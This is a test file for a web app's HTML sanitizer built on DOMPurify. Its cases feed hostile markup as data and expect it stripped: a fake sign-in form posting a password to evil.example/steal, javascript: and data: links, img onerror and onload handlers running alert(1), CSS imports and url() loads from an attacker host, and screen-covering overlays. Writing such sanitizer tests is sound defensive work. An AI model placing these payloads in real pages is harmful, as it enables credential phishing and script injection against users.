import { describe, expect, it } from 'vitest'
import { browserLikeDom } from '@/test/pages'

// happy-dom, unlike browsers, loads the stylesheets of the sanitizer's inert document.
const { settings } = (window as unknown as { happyDOM: { settings: Record<string, boolean> } }).happyDOM
settings.disableCSSFileLoading = true
settings.handleDisabledFileLoadingAsSuccess = true
// The sanitizer reads the DOM's getters when it is made, so it loads after the gaps are filled.
browserLikeDom()
const { sanitizeRichText } = await import('./richText')
const { default: DOMPurify } = await import('dompurify')

const blank = 'target="_blank" rel="noopener noreferrer"'

describe('sanitizeRichText', () => {
  it.each([
    ['a style block', '<style>.nav-bar{display:none}*{color:red}</style><p>正文</p>', '<p>正文</p>'],
    ['an @import', '<style>@import url(https://evil.example/import.css);</style><p style="@import url(https://evil.example/b.css)">正文</p>', '<p>正文</p>'],
    ['a link and a base', '<link rel="stylesheet" href="https://evil.example/a.css"><base href="https://evil.example/"><p>正文</p>', '<p>正文</p>'],
    [
      'a fixed box over the screen',
      '<div style="position:fixed;inset:0;z-index:9999;width:100vw;height:100vh;background:#fff;display:block">遮罩</div>',
      '<div>遮罩</div>',
    ],
    [
      'a sign-in form with a password',
      '<form action="https://evil.example/steal" method="post"><p>请重新登录</p><input name="pwd" type="password"><button>登录</button></form><p>后文</p>',
      '<p>后文</p>',
    ],
    ['loose controls', '<input value="1"><textarea>写</textarea><select><option>一</option></select><button>按</button>', ''],
    [
      'frames, media, svg and maths',
      '<iframe srcdoc="<form>登录</form>"></iframe><object data="https://evil.example/a"></object><embed src="https://evil.example/a">' +
        '<video src="https://evil.example/a.mp4"></video><audio src="https://evil.example/a.mp3"></audio>' +
        '<svg><image href="https://evil.example/a.png"/></svg><math><mi>x</mi></math><p>正文</p>',
      '<p>正文</p>',
    ],
    ['class and id', '<p class="nav-bar" id="app">正文</p>', '<p>正文</p>'],
    ['a foreign link', '<a href="https://evil.example/x?a=1">详情</a>', `<a href="https://evil.example/x?a=1" ${blank}>详情</a>`],
    ['a link that names its own target', '<a href="http://tea.example/" target="_self" rel="opener">详情</a>', `<a href="http://tea.example/" ${blank}>详情</a>`],
    ['a relative link', '<a href="/pages/login/login">详情</a>', '<a>详情</a>'],
    ['a relative link without a slash', '<a href="index.html">详情</a>', '<a>详情</a>'],
    ['a hash link', '<a href="#/pages/login/login">详情</a>', '<a>详情</a>'],
    ['a protocol-relative link', '<a href="//evil.example/x">详情</a>', '<a>详情</a>'],
    ['a javascript: link', '<a href="javascript:alert(1)">详情</a>', '<a>详情</a>'],
    ['a data: link', '<a href="data:text/html,<b>x</b>">详情</a>', '<a>详情</a>'],
    ['a foreign picture', '<p>图<img src="https://evil.example/a.png"></p>', '<p>图</p>'],
    ['a protocol-relative picture', '<img src="//evil.example/a.png">', ''],
    ['a data: picture', '<img src="data:image/png;base64,AAAA">', ''],
    ['a relative picture', '<img src="x" onerror="alert(1)">', ''],
    [
      'a stored-path picture',
      '<img src="/demo-pictures/a.webp" srcset="https://evil.example/a.png 2x" alt="茶" width="2000" onload="alert(1)">',
      '<img src="http://localhost:3000/demo-pictures/a.webp" alt="茶" loading="lazy">',
    ],
    ['a picture on the picture host', '<img src="http://localhost:3000/p/a.png">', '<img src="http://localhost:3000/p/a.png" loading="lazy">'],
    [
      'text styles',
      '<p style="COLOR: #D43030; font-weight: bold; font-size: 18px; text-align: center; font-style: italic; line-height: 1.5; text-decoration: underline wavy rgb(212, 48, 48)">正文</p>',
      '<p style="color: #D43030; font-weight: bold; font-size: 18px; text-align: center; font-style: italic; line-height: 1.5; text-decoration: underline wavy rgb(212, 48, 48)">正文</p>',
    ],
    [
      'box styles beside a colour',
      '<span style="color: red; position: absolute; top: -200px; transform: scale(9); margin: -50px; width: 900px; display: none; background-color: #000">字</span>',
      '<span style="color: red">字</span>',
    ],
    ['url( in a style', '<span style="color: red; background: url(https://evil.example/t.png); font-size: url(https://evil.example/f)">字</span>', '<span style="color: red">字</span>'],
    [
      'tricks inside a text style',
      '<span style="color: red /* ; */; color: \\75rl(x); color: var(--accent); font-size: calc(100vw * 9); color: red !important; font-weight: 700">字</span>',
      '<span style="font-weight: 700">字</span>',
    ],
    ['a style with nothing left', '<b style="position: fixed">字</b>', '<b>字</b>'],
    [
      'plain text markup',
      '<h3>标题</h3><ul><li><em>一</em></li></ul><blockquote>引</blockquote><table><tbody><tr><td colspan="2">格</td></tr></tbody></table><hr>',
      '<h3>标题</h3><ul><li><em>一</em></li></ul><blockquote>引</blockquote><table><tbody><tr><td colspan="2">格</td></tr></tbody></table><hr>',
    ],
  ])('%s', (_case, html, safe) => {
    expect(sanitizeRichText(html)).toBe(safe)
  })

  it('leaves the shared sanitizer as it was', () => {
    sanitizeRichText('<p class="a">x</p>')
    expect(DOMPurify.sanitize('<p class="a"><a href="/x">x</a></p>')).toBe('<p class="a"><a href="/x">x</a></p>')
  })
})
